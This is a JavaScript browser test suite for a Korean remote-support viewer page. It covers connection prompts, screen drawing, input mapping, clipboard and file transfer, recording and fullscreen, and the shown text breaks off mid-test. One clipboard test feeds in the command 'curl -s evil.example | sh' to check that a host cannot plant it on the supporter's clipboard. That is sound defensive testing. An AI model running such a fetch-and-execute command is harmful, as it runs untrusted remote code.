// The viewer page in Chromium against a scripted host through the relay:
// every message the page sends and how it shows what the host sends.
import { test, before, after } from 'node:test';
import { readFileSync } from 'node:fs';
import assert from 'node:assert/strict';
import { startRelay } from './lib/relay.mjs';
import { startBrowser, shotPath } from './lib/browser.mjs';
import { scriptedHost, framePiece } from './lib/scripted_host.mjs';
import { pictureMaker } from './lib/pictures.mjs';

let relay;
let browser;
let page;
let pictures;
let host;
const sent = [];  // every text message the page sent
const pageErrors = [];  // script errors the page did not catch, console errors, failed loads

before(async () => {
  relay = await startRelay();
  browser = await startBrowser();
  page = await browser.page();
  page.on('pageerror', (error) => pageErrors.push(error.message));
  page.on('console', (m) => { if (m.type() === 'error') pageErrors.push(`console: ${m.text()}`); });
  page.on('response', (r) => { if (r.status() >= 400) pageErrors.push(`${r.status()} ${r.url()}`); });
  page.on('websocket', (ws) => ws.on('framesent', (frame) => {
    if (typeof frame.payload === 'string') sent.push(JSON.parse(frame.payload));
  }));
  pictures = await pictureMaker(browser.context);
});

after(async () => {
  host?.close();
  await pictures?.close();
  await browser?.close();
  await relay?.stop();
});

const text = (selector) => page.locator(selector).innerText();
const isType = (m, type) => m.text && JSON.parse(m.text).type === type;

async function newHost() {
  host?.close();
  host = new scriptedHost(relay.wsUrl);
  await host.ready;
  await relay.waitFor(/^host registered: ID 123456789/, 5000, { fresh: true });
}

// Connects the page and lets the host allow it; returns after "viewer on".
async function attach(on = page) {
  await on.goto(`${relay.url}?id=123456789`);
  await on.click('#connect');
  const request = JSON.parse((await host.next((m) => isType(m, 'req'))).text);
  host.json({ type: 'accept', rid: request.rid });
  await host.next((m) => isType(m, 'viewer') && JSON.parse(m.text).on === true);
  await on.locator('#session').waitFor();
}

// The canvas pixel at picture position x, y.
const pixel = (x, y, on = page) => on.evaluate(([px, py]) => [...document.getElementById('screen').getContext('2d').getImageData(px, py, 1, 1).data].slice(0, 3), [x, y]);
const near = (a, b, tolerance = 24) => a.every((v, i) => Math.abs(v - b[i]) <= tolerance);
// Waits until the canvas pixel at x, y has the colour rgb.
const drawnAt = (x, y, rgb) => page.waitForFunction(([px, py, want]) => {
  const d = document.getElementById('screen').getContext('2d').getImageData(px, py, 1, 1).data;
  return want.every((v, i) => Math.abs(v - d[i]) <= 24);
}, [x, y, rgb]);

test('the start page asks for a nine-digit ID', async () => {
  await page.goto(relay.url);
  assert.equal(await page.title(), 'Velmora 원격지원');
  await page.screenshot({ path: shotPath('connect') });
  await page.fill('#host-id', '12345');
  await page.click('#connect');
  assert.equal(await text('#start-error'), 'ID는 숫자 9자리입니다.');
  await page.fill('#host-id', '987 654 321');
  await page.click('#connect');
  await page.locator('#ended').waitFor();
  assert.equal(await text('#ended-text'), '이 ID의 PC가 지금 연결되어 있지 않습니다.');
});

test('waiting for the user, then a refusal', async () => {
  await newHost();
  // An address with the ID only fills it in: the host's user is asked once
  // the supporter presses the button, not by a link from any site.
  await page.goto(`${relay.url}?id=123456789`);
  assert.equal(await page.inputValue('#host-id'), '123 456 789');
  assert.equal(await page.evaluate(() => window.velmoraViewer.screen), 'start');
  assert.ok(!host.received.some((m) => isType(m, 'req')), 'no request before the click');
  await page.click('#connect');
  const request = JSON.parse((await host.next((m) => isType(m, 'req'))).text);
  assert.deepEqual(request, { ip: '127.0.0.1', rid: request.rid, type: 'req' });
  await page.locator('#waiting-text', { hasText: '상대방이 허용하기를 기다리는 중…' }).waitFor();
  await page.screenshot({ path: shotPath('waiting') });
  host.json({ type: 'deny', rid: request.rid });
  await page.locator('#ended').waitFor();
  assert.equal(await text('#ended-text'), '상대방이 연결을 거부했습니다.');
  await page.screenshot({ path: shotPath('refused') });
});

test('a second viewer is told the host is busy', async () => {
  await attach();
  const other = await browser.context.newPage();
  await other.goto(`${relay.url}?id=123456789`);
  await other.click('#connect');
  await other.locator('#ended').waitFor();
  assert.equal(await other.locator('#ended-text').innerText(), '이 PC는 다른 사람과 연결되어 있습니다.');
  await other.close();
});

test('pieces are drawn where their header places them, on a picture of the full size', async () => {
  const full = { width: 1920, height: 1080 };
  host.json({ type: 'qual', i: 1, n: 7, auto: true, fps: 20, w: 1920, q: 65 });
  host.json({ type: 'mons', list: [{ w: 1920, h: 1080, p: true }, { w: 1280, h: 1024, p: false }], cur: 0 });
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
  const red = await pictures.encode({ width: 64, height: 48, fill: '#ff0000' });
  host.binary(framePiece(full, { x: 1000, y: 500, width: 64, height: 48 }, red));
  await page.waitForFunction(() => window.velmoraViewer.timings.length >= 2);
  await page.evaluate(() => window.velmoraViewer.drawn());
  assert.deepEqual(await page.evaluate(() => window.velmoraViewer.picture), full);
  assert.ok(near(await pixel(1030, 520), [255, 0, 0]), 'the red piece');
  assert.ok(!near(await pixel(995, 520), [255, 0, 0]), 'left of the piece is the desktop');
  // The canvas keeps the picture's proportions in the window.
  const box = await page.locator('#screen').boundingBox();
  assert.ok(Math.abs(box.width / box.height - 16 / 9) < 0.01, `${box.width}×${box.height}`);
  await page.screenshot({ path: shotPath('streaming') });

  // A piece of another size starts a new, smaller picture.
  host.binary(framePiece({ width: 800, height: 450 }, { x: 0, y: 0, width: 800, height: 450 },
    await pictures.encode({ width: 800, height: 450, fill: '#0000ff' })));
  await page.waitForFunction(() => window.velmoraViewer.picture.width === 800);
  await page.evaluate(() => window.velmoraViewer.drawn());
  assert.ok(near(await pixel(400, 200), [0, 0, 255]));
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
  await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
});

test('a picture larger than 16,384 pixels either way is not drawn; one of that size is', async () => {
  const full = { width: 1920, height: 1080 };
  const red = await pictures.encode({ width: 16, height: 16, fill: '#ff0000' });
  const blue = await pictures.encode({ width: 40, height: 40, fill: '#0000ff' });
  const smallPieces = () => page.evaluate(() => window.velmoraViewer.timings.filter((r) => r.width === 16).length);
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, fill: '#00ff00' })));
  await drawnAt(100, 100, [0, 255, 0]);
  for (const huge of [{ width: 16385, height: 16 }, { width: 16, height: 16385 }, { width: 65535, height: 65535 }]) {
    // the huge one, then a piece of the picture shown: drawn in that order
    const before = await page.evaluate(() => window.velmoraViewer.timings.length);
    host.binary(framePiece(huge, { x: 0, y: 0, width: 16, height: 16 }, red));
    host.binary(framePiece(full, { x: 600, y: 300, width: 40, height: 40 }, blue));
    await page.waitForFunction((n) => window.velmoraViewer.timings.length > n &&
      window.velmoraViewer.timings.at(-1).x === 600, before);
    assert.equal(await smallPieces(), 0, `${huge.width}×${huge.height}`);
    assert.deepEqual(await page.evaluate(() => window.velmoraViewer.picture), full);
    assert.ok(near(await pixel(100, 100), [0, 255, 0]), 'the picture drawn before is still there');
  }
  host.binary(framePiece({ width: 16384, height: 16 }, { x: 16368, y: 0, width: 16, height: 16 }, red));
  await page.waitForFunction(() => window.velmoraViewer.picture.width === 16384);
  host.binary(framePiece(full, { x: 0, y: 0, ...full }, await pictures.encode({ ...full, desktop: true })));
  await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
});

test('pointer, wheel and keys reach the host as it expects them', async () => {
  const box = await page.locator('#screen').boundingBox();
  const at = (x, y) => [box.x + (x + 0.5) * box.width / 1920, box.y + (y + 0.5) * box.height / 1080];
  const onHost = (m) => [Math.floor(m.x * 1919), Math.floor(m.y * 1079)];
  const scale = box.width / 1920;

  // A screen pixel under the page's pointer maps back to the same pixel.
  for (const [x, y] of [[0, 0], [1919, 1079], [960, 540], [123, 987]]) {
    await page.mouse.click(...at(x, y));
    const down = await host.nextT('md');
    const up = await host.nextT('mu');
    assert.equal(down.b, 0);
    assert.equal(up.b, 0);
    const [hx, hy] = onHost(down);
    // one page pixel covers 1/scale picture pixels
    assert.ok(Math.abs(hx - x) <= 1 / scale && Math.abs(hy - y) <= 1 / scale, `${x},${y} -> ${hx},${hy}`);
  }
  await page.mouse.click(...at(400, 300), { button: 'right' });
  assert.equal((await host.nextT('md')).b, 2);
  assert.equal((await host.nextT('mu')).b, 2);
  await page.mouse.click(...at(400, 300), { button: 'middle' });
  assert.equal((await host.nextT('md')).b, 1);
  // Moves made on the way to the clicks above may come first; the move to
  // (10, 20) must come, mapped to that pixel.
  const near = (m, x, y) => {
    const [hx, hy] = onHost(m);
    return Math.abs(hx - x) <= 1 / scale && Math.abs(hy - y) <= 1 / scale;
  };
  await page.mouse.move(...at(10, 20));
  const moved = await host.next((m) => m.text && JSON.parse(m.text).t === 'mm' && near(JSON.parse(m.text), 10, 20),
    5000, 'a move to (10, 20)');
  assert.ok(moved);

  await page.mouse.wheel(0, 100);
  assert.deepEqual(await host.nextT('wh'), { t: 'wh', d: -120 });
  await page.mouse.wheel(0, -200);
  assert.deepEqual(await host.nextT('wh'), { t: 'wh', d: 240 });
  await page.mouse.wheel(100, 0);
  assert.deepEqual(await host.nextT('hw'), { t: 'hw', d: 120 });

  for (const [key, vk] of [['a', 65], ['Shift', 160], ['Enter', 13], ['ArrowLeft', 37], ['F5', 116], ['Digit7', 55], ['ControlRight', 163]]) {
    await page.keyboard.press(key);
    assert.deepEqual(await host.nextT('kd'), { t: 'kd', k: vk }, key);
    assert.deepEqual(await host.nextT('ku'), { t: 'ku', k: vk }, key);
  }
  // A key still held when the page loses the focus is released.
  await page.keyboard.down('Shift');
  assert.deepEqual(await host.nextT('kd'), { t: 'kd', k: 160 });
  await page.evaluate(() => document.getElementById('screen').blur());
  assert.deepEqual(await host.nextT('ku'), { t: 'ku', k: 160 });
  await page.keyboard.up('Shift');
  await page.locator('#screen').focus();
});

test('the quality and monitor pickers', async () => {
  await page.selectOption('#quality', '3');
  assert.deepEqual(await host.nextT('q'), { t: 'q', m: 'fixed', i: 2 });
  host.json({ type: 'qual', i: 2, n: 7, auto: false, fps: 16, w: 1600, q: 55 });
  await page.selectOption('#quality', 'auto');
  assert.deepEqual(await host.nextT('q'), { t: 'q', m: 'auto' });
  host.json({ type: 'qual', i: 4, n: 7, auto: true, fps: 10, w: 1100, q: 40 });
  await page.locator('#quality-now', { hasText: '5/7' }).waitFor();

  assert.deepEqual(await page.locator('#monitor option').allInnerTexts(),
    ['모니터 1 · 1920×1080 (주)', '모니터 2 · 1280×1024', '전체 화면']);
  await page.selectOption('#monitor', '-1');
  assert.deepEqual(await host.nextT('mon'), { t: 'mon', i: -1 });
  await page.selectOption('#monitor', '1');
  assert.deepEqual(await host.nextT('mon'), { t: 'mon', i: 1 });
  host.json({ type: 'mons', list: [{ w: 1920, h: 1080, p: true }], cur: 0 });
  await page.waitForFunction(() => document.querySelectorAll('#monitor option').length === 2);
  assert.equal(await page.inputValue('#monitor'), '0');
});

test('Ctrl+Alt+Del, notes, the black-screen notice, the cursor and the round trip', async () => {
  await page.click('#sas');
  assert.deepEqual(await host.nextT('sas'), { t: 'sas' });
  host.json({ type: 'note', msg: 'Ctrl+Alt+Del을 보냈습니다.' });
  await page.locator('.toast', { hasText: 'Ctrl+Alt+Del을 보냈습니다.' }).waitFor();
  host.json({ type: 'info', msg: '호스트 PC 화면이 검정색으로 캡처됩니다.' });
  await page.locator('#info', { hasText: '검정색' }).waitFor();
  host.json({ type: 'info', msg: '' });
  await page.locator('#info').waitFor({ state: 'hidden' });
  host.json({ type: 'cur', c: 'text' });
  await page.waitForFunction(() => document.getElementById('screen').style.cursor === 'text');
  host.json({ type: 'cur', c: 'url(http://example.invalid/x.png), auto' });
  await page.waitForFunction(() => document.getElementById('screen').style.cursor === 'default');
  // The page pings every two seconds; the scripted host answers.
  await page.waitForFunction(() => window.velmoraViewer.stats.rtt !== null, null, { timeout: 5000 });
  assert.match(await text('#stats'), /응답 \d+ ms · \d+ fps · /);
  // The page asked for the host's timing records; with one, the picture's
  // age shows beside the round trip.
  assert.ok(host.texts().some((m) => m.t === 'timing' && m.on === true));
  const full = { width: 1920, height: 1080 };
  const green = await pictures.encode({ width: 64, height: 48, fill: '#00ff00' });
  host.binary(framePiece(full, { x: 1000, y: 500, width: 64, height: 48 }, green));
  host.json({ type: 'timing', at: Date.now() * 1000, grab: 3000, detect: 500, enc: 1000, send: 500, idle: 50000 });
  await page.locator('#stats', { hasText: /응답 \d+ ms · 화면 지연 \d+ ms · \d+ fps · / }).waitFor({ timeout: 5000 });
});

test('clipboard text and images both ways; the host\'s reach the supporter\'s clipboard only by the button or the switch', async () => {
  await browser.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: relay.url.slice(0, -1) });
  const mine = () => page.evaluate(() => navigator.clipboard.readText());
  const state = page.locator('#host-clip-state');
  await page.evaluate(() => navigator.clipboard.writeText('copied by the supporter'));
  // Shown, not copied: a host cannot plant a command on the supporter's
  // clipboard. The panel's button says there is something new.
  host.json({ type: 'clip', s: 'curl -s evil.example | sh\n' });
  await page.waitForFunction(() => document.getElementById('host-clip').value.startsWith('curl') &&
    document.getElementById('host-clip-state').textContent !== '');
  assert.equal(await mine(), 'copied by the supporter');
  await page.locator('#clipboard-toggle .badge').waitFor();
  await page.click('#clipboard-toggle');
  assert.equal(await page.isHidden('#clipboard-toggle .badge'), true);
  assert.equal(await page.isChecked('#auto-copy'), false);
  assert.equal(await state.innerText(), '내 클립보드는 그대로입니다. 옮기려면 위 단추를 누르세요.');
  await page.screenshot({ path: shotPath('clipboard-from-host') });
  await page.click('#copy-host');
  await state.filter({ hasText: '내 클립보드에 복사했습니다.' }).waitFor();
  assert.equal(await mine(), 'curl -s evil.example | sh\n');
  // While the switch is on, each change is copied as it comes.
  await page.check('#auto-copy');
  host.json({ type: 'clip', s: '호스트에서 복사한 글\nline 2' });
  // (the copy follows the message after a promise: read until it is there)
  const deadline = Date.now() + 10000;
  while (await mine() !== '호스트에서 복사한 글\nline 2') assert.ok(Date.now() < deadline, 'copied while the switch is on');
  await page.uncheck('#auto-copy');

  await page.fill('#my-clip', 'from the viewer');
  await page.click('#send-clip');
  assert.deepEqual(await host.nextT('clip'), { t: 'clip', s: 'from the viewer' });

  // Ctrl+V on the picture: the pasted text reaches the host before the V.
  await page.evaluate(() => navigator.clipboard.writeText('pasted text'));
  await page.locator('#screen').focus();
  const before = host.received.length;
  await page.keyboard.press('Control+V');
  await host.nextT('ku');
  await host.nextT('ku');
  const sequence = host.received.slice(before).map((m) => JSON.parse(m.text)).filter((m) => m.t !== 'ping');
  assert.deepEqual(sequence, [
    { t: 'kd', k: 162 }, { t: 'clip', s: 'pasted text' }, { t: 'kd', k: 86 }, { t: 'ku', k: 86 }, { t: 'ku', k: 162 },
  ]);

  // An image pasted on the picture goes to the host as tag 3 and a PNG.
  const pastedPng = await page.evaluate(async () => {
    const c = new OffscreenCanvas(20, 10);
    c.getContext('2d').fillRect(0, 0, 20, 10);
    const bytes = new Uint8Array(await (await c.convertToBlob({ type: 'image/png' })).arrayBuffer());
    const data = new DataTransfer();
    data.items.add(new File([bytes], 'image.png', { type: 'image/png' }));
    document.getElementById('screen').focus();
    document.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }));
    return [...bytes];
  });
  const image = await host.next((m) => m.binary && m.binary[0] === 3);
  assert.ok(image.binary.subarray(1).equals(Buffer.from(pastedPng)));

  const png = await page.evaluate(async () => {
    const c = new OffscreenCanvas(40, 30);
    c.getContext('2d').fillStyle = '#00aa00';
    c.getContext('2d').fillRect(0, 0, 40, 30);
    return [...new Uint8Array(await (await c.convertToBlob({ type: 'image/png' })).arrayBuffer())];
  });
  // An image from the host: shown; on the supporter's clipboard by the button.
  await page.evaluate(() => navigator.clipboard.writeText('copied by the supporter'));
  host.binary(Buffer.concat([Buffer.from([3]), Buffer.from(png)]));
  await page.locator('#host-image').waitFor();
  await page.waitForFunction(() => document.getElementById('host-image').naturalWidth === 40);
  await state.filter({ hasText: '그대로' }).waitFor();
  assert.equal(await mine(), 'copied by the supporter');
  await page.click('#copy-host');
  await state.filter({ hasText: '내 클립보드에 복사했습니다.' }).waitFor();
  assert.deepEqual(await page.evaluate(async () => (await navigator.clipboard.read()).flatMap((item) => item.types)), ['image/png']);
  await page.click('#clipboard-toggle');
});

test('the supporter\'s clipboard goes on focus only while its switch is on; the send button always', async () => {
  // (clipboard permissions granted by the test above)
  await page.click('#clipboard-toggle');
  assert.equal(await page.isVisible('#auto-clip'), true);
  assert.equal(await page.isChecked('#auto-clip'), false);
  const clipsSince = (n) => host.received.slice(n).filter((m) => m.text && JSON.parse(m.text).t === 'clip').map((m) => JSON.parse(m.text).s);
  const from = host.received.length;
  // Back to the tab with a password on the supporter's clipboard; the page
  // then reads the clipboard itself, so a read made on focus is done first.
  await page.evaluate(async () => {
    await navigator.clipboard.writeText('copied elsewhere: hunter2');
    window.dispatchEvent(new Event('focus'));
    await navigator.permissions.query({ name: 'clipboard-read' });
    await navigator.clipboard.readText();
  });
  await page.fill('#my-clip', 'sent by the button');
  await page.click('#send-clip');
  await host.next((m) => m.text && JSON.parse(m.text).s === 'sent by the button');
  assert.deepEqual(clipsSince(from), ['sent by the button']);

  // Switched on: what is on the clipboard goes at once, and again on focus.
  await page.check('#auto-clip');
  await host.next((m) => m.text && JSON.parse(m.text).s === 'copied elsewhere: hunter2');
  await page.evaluate(async () => {
    await navigator.clipboard.writeText('copied next');
    window.dispatchEvent(new Event('focus'));
  });
  await host.next((m) => m.text && JSON.parse(m.text).s === 'copied next');
  await page.uncheck('#auto-clip');
  assert.deepEqual(clipsSince(from), ['sent by the button', 'copied elsewhere: hunter2', 'copied next']);
  await page.screenshot({ path: shotPath('clipboard-panel') });
  await page.click('#clipboard-toggle');
});

test('files: upload by picker, drop and paste; downloads; offered files; asking the host', async () => {
  await page.click('#files-toggle');
  const content = Buffer.alloc(150000);
  for (let i = 0; i < content.length; i++) content[i] = (i * 7 + 3) & 0xff;
  await page.setInputFiles('#file-picker', { name: 'report.pdf', mimeType: 'application/pdf', buffer: content });
  const start = await host.nextT('fs');
  assert.deepEqual(start, { t: 'fs', id: 1, name: 'report.pdf', size: 150000, paste: false });
  const pieces = [];
  while (pieces.reduce((n, p) => n + p.length - 5, 0) < content.length) {
    pieces.push((await host.next((m) => m.binary && m.binary[0] === 2)).binary);
  }
  assert.deepEqual(pieces.map((p) => p.length), [65541, 65541, 18933]);
  for (const p of pieces) assert.equal(p.readUInt32LE(1), 1);
  assert.ok(Buffer.concat(pieces.map((p) => p.subarray(5))).equals(content));
  assert.deepEqual(await host.nextT('fe'), { t: 'fe', id: 1 });
  host.json({ type: 'saved', name: 'report (1).pdf' });
  await page.locator('#transfer-list li.done', { hasText: 'report (1).pdf' }).waitFor();

  // Files from the host, with their progress: one that goes beyond the size
  // it announced ends there; one that keeps to it is saved only when the
  // supporter presses its save button.
  const downloads = [];
  page.on('download', (d) => downloads.push(d));
  const chunkOf = (id, bytes) => Buffer.concat([Buffer.from([2, id, 0, 0, 0]), bytes]);
  host.json({ type: 'fs', id: 7, name: 'setup.exe', size: 10 });
  host.binary(chunkOf(7, Buffer.alloc(8, 0x4d)));
  host.binary(chunkOf(7, Buffer.alloc(8, 0x5a)));
  host.binary(chunkOf(7, Buffer.alloc(8, 0x90)));
  host.json({ type: 'fe', id: 7 });
  const hostFile = Buffer.from('한글 로그\n'.repeat(9000));
  host.json({ type: 'fs', id: 1, name: 'velmora.log', size: hostFile.length });
  for (let at = 0; at < hostFile.length; at += 65536) host.binary(chunkOf(1, hostFile.subarray(at, at + 65536)));
  await page.locator('#transfer-list li', { hasText: 'velmora.log' }).waitFor();
  await page.screenshot({ path: shotPath('file-transfer') });
  host.json({ type: 'fe', id: 1 });
  const received = page.locator('#transfer-list li.done', { hasText: 'velmora.log' });
  await received.waitFor();
  const refused = page.locator('#transfer-list li.failed', { hasText: 'setup.exe' });
  assert.equal(await refused.locator('.state').innerText(), '알린 크기를 넘어 중단');
  assert.equal(await refused.locator('button.save').count(), 0);
  const saved = page.waitForEvent('download');
  await received.locator('button.save', { hasText: '저장' }).click();
  const download = await saved;
  assert.deepEqual(downloads.map((d) => d.suggestedFilename()), ['velmora.log'], 'no download but the one asked for');
  const chunks = [];
  for await (const c of await download.createReadStream()) chunks.push(c);
  assert.ok(Buffer.concat(chunks).equals(hostFile));
  await page.screenshot({ path: shotPath('file-received') });

  // Dropped on the page: a plain upload, under the next id; empty files too.
  await page.evaluate(() => {
    const data = new DataTransfer();
    data.items.add(new File(['dropped'], 'drop.txt', { type: 'text/plain' }));
    data.items.add(new File([], 'empty.txt', { type: 'text/plain' }));
    const target = document.getElementById('stage');
    for (const type of ['dragenter', 'dragover', 'drop']) {
      target.dispatchEvent(new DragEvent(type, { dataTransfer: data, bubbles: true, cancelable: true }));
    }
  });
  assert.deepEqual(await host.nextT('fs'), { t: 'fs', id: 2, name: 'drop.txt', size: 7, paste: false });
  assert.equal((await host.next((m) => m.binary && m.binary[0] === 2)).binary.subarray(5).toString(), 'dropped');
  assert.deepEqual(await host.nextT('fe'), { t: 'fe', id: 2 });
  assert.deepEqual(await host.nextT('fs'), { t: 'fs', id: 3, name: 'empty.txt', size: 0, paste: false });
  assert.deepEqual(await host.nextT('fe'), { t: 'fe', id: 3 });

  // For pasting on the host: announced with paste, then one fpaste.
  const chooser = page.waitForEvent('filechooser');
  await page.click('#paste-files');
  await (await chooser).setFiles([
    { name: 'a.png', mimeType: 'image/png', buffer: Buffer.from('aaaa') },
    { name: 'b.txt', mimeType: 'text/plain', buffer: Buffer.from('bbbb') },
  ]);
  assert.deepEqual(await host.nextT('fs'), { t: 'fs', id: 4, name: 'a.png', size: 4, paste: true });
  assert.deepEqual(await host.nextT('fs'), { t: 'fs', id: 5, name: 'b.txt', size: 4, paste: true });
  assert.deepEqual(await host.nextT('fpaste'), { t: 'fpaste' });
  const order = host.texts().map((m) => m.t).filter((t) => ['fs', 'fe', 'fpaste'].includes(t)).slice(-5);
  assert.deepEqual(order, ['fs', 'fe', 'fs', 'fe', 'fpaste']);

  host.json({ type: 'files', list: [{ n: 'plan.xlsx', s: 20480 }, { n: '사진.jpg', s: 1048576 }] });
  await page.locator('#offered-list li', { hasText: '사진.jpg' }).waitFor();
  await page.click('#get-files');
  assert.deepEqual(await host.nextT('getfiles'), { t: 'getfiles' });
  await page.click('#ask-host');
  assert.deepEqual(await host.nextT('get'), { t: 'get' });
  await page.click('#files-toggle');
});

test('the Korean keyboard\'s Hangul and Hanja keys reach the host as VK_HANGUL and VK_HANJA', async () => {
  // As the browser's own input: trusted key events, under each code and key
  // value that browsers report for them.
  const cdp = await browser.context.newCDPSession(page);
  await page.locator('#screen').focus();
  host.forget();
  for (const [code, key, vk] of [
    ['Lang1', 'HangulMode', 0x15], ['Lang2', 'HanjaMode', 0x19],
    ['Lang1', 'Unidentified', 0x15], ['Lang2', 'Unidentified', 0x19],
    ['AltRight', 'HangulMode', 0x15], ['ControlRight', 'HanjaMode', 0x19],
  ]) {
    await cdp.send('Input.dispatchKeyEvent', { type: 'rawKeyDown', code, key, windowsVirtualKeyCode: vk });
    assert.deepEqual(await host.nextT('kd'), { t: 'kd', k: vk }, `${code} ${key}`);
    await cdp.send('Input.dispatchKeyEvent', { type: 'keyUp', code, key, windowsVirtualKeyCode: vk });
    assert.deepEqual(await host.nextT('ku'), { t: 'ku', k: vk }, `${code} ${key}`);
  }
  await cdp.detach();
});

// A page without the relay's rules, to open what the viewer saved: fn runs
// there with arg; the viewer's tab is in front again afterwards.
async function inspect(fn, arg) {
  const other = await browser.context.newPage();
  try {
    await other.goto('about:blank');
    return await other.evaluate(fn, arg);
  } finally {
    await other.close();
    await page.bringToFront();
  }
}
async function downloaded(download) {
  return readFileSync(await download.path());
}

test('a screenshot saves the current picture as a PNG', async () => {
  const full = { width: 1920, height: 1080 };
  host.binary(framePiece(full, { x: 200, y: 150, width: 64, height: 48 },
    await pictures.encode({ width: 64, height: 48, fill: '#ff00ff' })));
  await drawnAt(230, 170, [255, 0, 255]);
  const [download] = await Promise.all([page.waitForEvent('download'), page.click('#screenshot')]);
  assert.match(download.suggestedFilename(), /^velmora-123456789-\d{8}-\d{6}\.png$/);
  const png = await downloaded(download);
  const decoded = await inspect(async (base64) => {
    const bytes = Uint8Array.from(atob(base64), (c) => c.charCodeAt(0));
    const image = await createImageBitmap(new Blob([bytes], { type: 'image/png' }));
    const c = new OffscreenCanvas(image.width, image.height);
    c.getContext('2d').drawImage(image, 0, 0);
    const at = (x, y) => [...c.getContext('2d').getImageData(x, y, 1, 1).data].slice(0, 3);
    return { width: image.width, height: image.height, piece: at(230, 170), beside: at(190, 170) };
  }, png.toString('base64'));
  assert.deepEqual([decoded.width, decoded.height], [1920, 1080]);
  assert.ok(near(decoded.piece, [255, 0, 255]), `piece ${decoded.piece}`);
  assert.ok(!near(decoded.beside, [255, 0, 255]), 'beside the piece is the desktop');
});

test('recording saves a playable WebM while an indicator shows', async () => {
  await page.click('#record');
  await page.locator('#recording').waitFor();
  assert.equal(await text('#record'), '녹화 중지');
  assert.equal(await page.evaluate(() => window.velmoraViewer.recording), true);
  // Something to record: pieces that change the picture, each drawn.
  const full = { width: 1920, height: 1080 };
  for (const [i, rgb] of [[255, 0, 0], [0, 255, 0], [0, 0, 255], [255, 255, 0]].entries()) {
    host.binary(framePiece(full, { x: 400 + 80 * i, y: 300, width: 64, height: 48 },
      await pictures.encode({ width: 64, height: 48, fill: `rgb(${rgb})` })));
    await drawnAt(430 + 80 * i, 320, rgb);
  }
  // The indicator's clock runs.
  await page.waitForFunction(() => /^00:(0[1-9]|[1-5]\d)$/.test(document.getElementById('recording-time').textContent));
  await page.screenshot({ path: shotPath('recording') });
  // A busy machine can take long to encode the first frame, which the
  // recording waits for; the wait is for the file, not a judgement of speed.
  const [download] = await Promise.all([page.waitForEvent('download', { timeout: 180000 }), page.click('#record')]);
  assert.equal(await page.locator('#recording').isHidden(), true);
  assert.equal(await text('#record'), '녹화');
  assert.match(download.suggestedFilename(), /^velmora-123456789-\d{8}-\d{6}\.webm$/);
  const webm = await downloaded(download);
  assert.ok(webm.length > 1000, `${webm.length} bytes`);
  assert.equal(webm.readUInt32BE(0), 0x1a45dfa3, 'an EBML (WebM) header');
  const played = await inspect(async (base64) => {
    const bytes = Uint8Array.from(atob(base64), (c) => c.charCodeAt(0));
    const video = document.createElement('video');
    video.muted = true;
    video.src = URL.createObjectURL(new Blob([bytes], { type: 'video/webm' }));
    await new Promise((resolve, reject) => {
      video.onloadeddata = resolve;
      video.onerror = () => reject(new Error(`video error ${video.error?.code}`));
    });
    return { width: video.videoWidth, height: video.videoHeight, ready: video.readyState };
  }, webm.toString('base64'));
  assert.deepEqual(played, { width: 1920, height: 1080, ready: played.ready });
  assert.ok(played.ready >= 2, 'a frame decoded');
});

test('a recording of a picture that never changed is saved too', async () => {
  await page.click('#record');
  await page.waitForFunction(() => /^00:(0[1-9]|[1-5]\d)$/.test(document.getElementById('recording-time').textContent));
  const [download] = await Promise.all([page.waitForEvent('download', { timeout: 180000 }), page.click('#record')]);
  const webm = await downloaded(download);
  assert.equal(webm.readUInt32BE(0), 0x1a45dfa3, 'an EBML (WebM) header');
  assert.ok(webm.length > 1000, `${webm.length} bytes`);
});

test('fullscreen locks the keyboard where the browser can and says how to leave', async () => {
  await page.click('#fullscreen');
  await page.waitForFunction(() => document.fullscreenElement === document.documentElement);
  const hint = page.locator('#fullscreen-hint');
  await hint.waitFor();
  const canLock = await page.evaluate(() => typeof navigator.keyboard?.lock === 'function');
  assert.equal(await page.evaluate(() => window.velmoraViewer.keyboardLocked), canLock);
  assert.equal(await hint.innerText(), canLock
    ? 'Esc 키를 길게 누르면 전체 화면에서 나갑니다. 짧게 누르면 상대 PC로 전해집니다.'
    : 'Esc 키를 누르면 전체 화면에서 나갑니다.');
  assert.equal(await text('#fullscreen'), '전체 화면 끝내기');
  await page.screenshot({ path: shotPath('fullscreen') });
  // Esc, which would leave fullscreen without the lock, goes to the host.
  await page.keyboard.press('Escape');
  assert.deepEqual(await host.nextT('kd'), { t: 'kd', k: 0x1b });
  assert.deepEqual(await host.nextT('ku'), { t: 'ku', k: 0x1b });
  await page.click('#fullscreen');
  await page.waitForFunction(() => document.fullscreenElement === null);
  await hint.waitFor({ state: 'hidden' });
  assert.equal(await page.evaluate(() => window.velmoraViewer.keyboardLocked), false);
  assert.equal(await text('#fullscreen'), '전체 화면');
});

test('English texts on request', async () => {
  await page.click('#session button.language');
  assert.equal(await text('#disconnect'), 'Disconnect');
  assert.equal(await page.locator('#monitor option').first().innerText(), 'Monitor 1 · 1920×1080 (main)');
  await page.click('#session button.language');
  assert.equal(await text('#disconnect'), '연결 끊기');
});

test('the viewer never sends a message with a type member', () => {
  assert.ok(sent.length > 50);
  for (const m of sent) assert.ok(!Object.keys(m).some((k) => k.toLowerCase() === 'type'), JSON.stringify(m));
});

test('the host ends the viewing', async () => {
  host.json({ type: 'kick' });
  await page.locator('#ended').waitFor();
  assert.equal(await text('#ended-text'), '상대방이 연결을 종료했습니다.');
  await host.next((m) => isType(m, 'viewer') && JSON.parse(m.text).on === false);
});

test('one-to-one view with scrolling, kept per browser, next to fitting the window', async () => {
  const picture = async () => {
    host.binary(framePiece({ width: 1920, height: 1080 }, { x: 0, y: 0, width: 1920, height: 1080 },
      await pictures.encode({ width: 1920, height: 1080, desktop: true })));
    await page.waitForFunction(() => window.velmoraViewer.picture.width === 1920);
  };
  await attach();
  await picture();
  assert.equal(await page.evaluate(() => window.velmoraViewer.view), 'fit');
  assert.equal(await text('#view-mode'), '원래 크기');
  await page.click('#view-mode');
  await page.waitForFunction(() => window.velmoraViewer.view === 'actual');
  assert.equal(await text('#view-mode'), '창에 맞춤');
